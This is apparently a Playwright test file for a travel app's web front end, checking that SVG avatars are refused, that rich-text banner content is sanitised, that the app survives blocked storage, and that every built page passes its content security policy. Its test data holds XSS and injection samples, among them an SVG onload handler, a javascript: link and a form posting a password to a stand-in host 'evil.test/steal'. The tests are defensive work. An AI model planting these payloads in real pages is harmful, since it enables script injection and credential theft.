import { test, expect, type Page } from '@playwright/test'
import { existsSync, readFileSync } from 'node:fs'
import { openSignedIn, requestsTo, reset, submitSignIn, topRoute } from './support'

test.beforeEach(async ({ request }) => { await reset(request) })

const view = (page: Page, route: string) => page.locator(`.tq-page[data-route="${route}"]`)

test('an SVG avatar is refused and never served; the picker offers raster pictures only', async ({ page, request }) => {
  const route = 'pages/tq_home/tq_mine/compileMessage'
  await openSignedIn(page, route)
  const prof = view(page, route)
  await expect(prof.locator('[data-field="avatar"]')).toHaveAttribute('src', '/static/tqlogo.png')
  const chooser = page.waitForEvent('filechooser')
  await prof.locator('[data-action="avatar"]').click()
  const picker = await chooser
  expect(await picker.element().getAttribute('accept')).toBe('image/png,image/jpeg,image/webp,image/gif')
  await picker.setFiles({ name: 'me.svg', mimeType: 'image/svg+xml', buffer: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.length)"/>') })
  await expect.poll(async () => (await requestsTo(request, '/upload//tqtravel/saveInfo')).length).toBe(1)
  const passengers = await (await request.get('/__control/state/passengers')).json()
  expect(passengers[0].tqHeadPic).toBe('0')
  await expect(prof.locator('[data-field="avatar"]')).toHaveAttribute('src', '/static/tqlogo.png')
})

const VECTORS = [
  '<style>body { display: none !important } .tq-page { background: red !important }</style>',
  '<link rel="stylesheet" href="/static/restyle.css">',
  '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">遮挡层</div>',
  '<form action="https://evil.test/steal" method="post"><input name="pw" value="x"><button type="submit">领取</button></form>',
  '<img src="https://evil.test/track.png" alt="远程"><img src="/img/banner/chongzhitu.png" alt="本地">',
  '<p><a href="https://example.com/promo">活动详情</a> <a href="#/pages/tq_login/index/index">去登录</a> <a href="javascript:alert(1)">脚本</a></p>',
].join('')

test('each rich-text vector renders inert inside the banner page', async ({ page }) => {
  await page.addInitScript(() => {
    const w = window as any
    w.__opened = []
    w.open = (u: string) => { w.__opened.push(u); return null }
  })
  await page.route('**/tqtravel/getslideshow', (r) => r.fulfill({ contentType: 'application/json', body: JSON.stringify([
    { id: 9, tqPic: '/tqimage/banner/banner1.png', tqType: 2, tqUrl: '', tqContent: VECTORS, tqLink: '', tqSlideshowType: 3 },
  ]) }))
  const route = 'pages/tq_home/tq_carouselpage/tq_carouselpage'
  await openSignedIn(page, 'pages/tq_home/daijia')
  await page.evaluate((u) => (window as any).__tq.platform.navigator.push(u), `/${route}?id=9`)
  await expect.poll(() => topRoute(page)).toBe(route)
  const rich = page.locator('.rich')
  await expect(rich).toContainText('活动详情')

  expect(await rich.locator('style, link, form, input, button, [style]').count()).toBe(0)
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
  const cover = rich.getByText('遮挡层')
  expect(await cover.evaluate((e) => getComputedStyle(e).position)).toBe('static')
  // The back button is still what a tap at its centre reaches.
  const back = page.locator('.cost-back')
  const box = (await back.boundingBox())!
  expect(await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.cost-back'), [box.x + box.width / 2, box.y + box.height / 2])).toBe(true)
  expect(await rich.locator('img').evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).alt))).toEqual(['本地'])

  await rich.getByText('活动详情').click()
  await rich.getByText('去登录').click()
  await rich.getByText('脚本').click()
  expect(await page.evaluate(() => (window as any).__opened)).toEqual(['https://example.com/promo'])
  expect(await topRoute(page)).toBe(route)
  expect(new URL(page.url()).pathname).toBe('/')
})

for (const [kind, block] of [
  ['blocked', () => {
    const refuse = () => { throw new DOMException('The operation is insecure.', 'SecurityError') }
    Object.defineProperty(window, 'localStorage', { get: refuse, configurable: true })
    Object.defineProperty(window, 'indexedDB', { get: refuse, configurable: true })
  }],
  ['full', () => {
    Storage.prototype.setItem = () => { throw new DOMException('The quota has been exceeded.', 'QuotaExceededError') }
    Object.defineProperty(window, 'indexedDB', { value: undefined, configurable: true })
  }],
] as const) {
  test(`with site storage ${kind} the app starts, says so, and signs in`, async ({ page }) => {
    const errors: string[] = []
    page.on('pageerror', (e) => errors.push(e.message))
    await page.addInitScript(block)
    await page.goto('/')
    await expect.poll(() => topRoute(page)).toBe('pages/tq_login/index/index')
    await expect(page.locator('.tq-toast')).toHaveText('无法保存数据，退出后需重新登录')
    await page.locator('.qeb-accept').click()
    await submitSignIn(page, { remember: true })
    await expect.poll(() => topRoute(page)).toBe('pages/tq_home/daijia')
    await expect(page.locator('.home-mine')).toBeVisible()
    expect(errors).toEqual([])
  })
}

// Every route whose page is built, read from the page table's source (it uses Vite's glob).
// The page table's own routes: a sheet shown only as a sub-view is no page of its own.
const builtRoutes = [...readFileSync('src/app/route-list.ts', 'utf8').matchAll(/^\s*'(pages\/[^']+)',$/gm)]
  .map((m) => m[1]).filter((r, i, all) => all.indexOf(r) === i && existsSync(`src/${r}.vue`))
const QUERIES: Record<string, string> = { 'pages/tq_home/tq_carouselpage/tq_carouselpage': '?id=3' }
// Chromium reports hostile handler attributes even while the sanitiser parses them inertly;
// the sweep shows the banner page with plain rich text (the vectors have their own test).
const PLAIN_BANNER = { id: 3, tqPic: '/tqimage/banner/chongzhitu.png', tqType: 2, tqUrl: '', tqLink: '', tqSlideshowType: 3, tqContent: '<h3>新春充值季</h3><p>充值即送，<b>多充多送</b>。</p><img src="/img/banner/chongzhitu.png" alt="">' }

test('the built app passes its own content security policy on every built page', async ({ page }) => {
  test.setTimeout(180_000)
  const violations: string[] = []
  let at = 'start'
  page.on('console', (m) => { if (/Content Security Policy/i.test(m.text())) violations.push(`${at}: ${m.text()}`) })
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      ;((window as any).__csp ??= []).push(`${e.violatedDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}`)
    })
  })
  await page.route('**/tqtravel/getslideshow', (r) => r.fulfill({ contentType: 'application/json', body: JSON.stringify([PLAIN_BANNER]) }))
  const res = await page.goto('/')
  expect(res?.headers()['content-security-policy']).toContain("script-src 'self'")
  expect(builtRoutes.length).toBeGreaterThan(20)
  await openSignedIn(page, 'pages/tq_home/daijia')
  for (const route of builtRoutes) {
    at = route
    await page.evaluate((u) => (window as any).__tq.platform.navigator.relaunch(u), route + (QUERIES[route] ?? ''))
    await expect.poll(() => topRoute(page)).toBe(route)
    await expect(view(page, route)).toBeAttached()
    await page.evaluate(() => Promise.all([
      document.fonts.ready, ...[...document.images].map((i) => i.complete ? null : new Promise((r) => { i.onload = i.onerror = r })),
    ]))
  }
  violations.push(...await page.evaluate(() => (window as any).__csp ?? []))
  expect(violations).toEqual([])
})
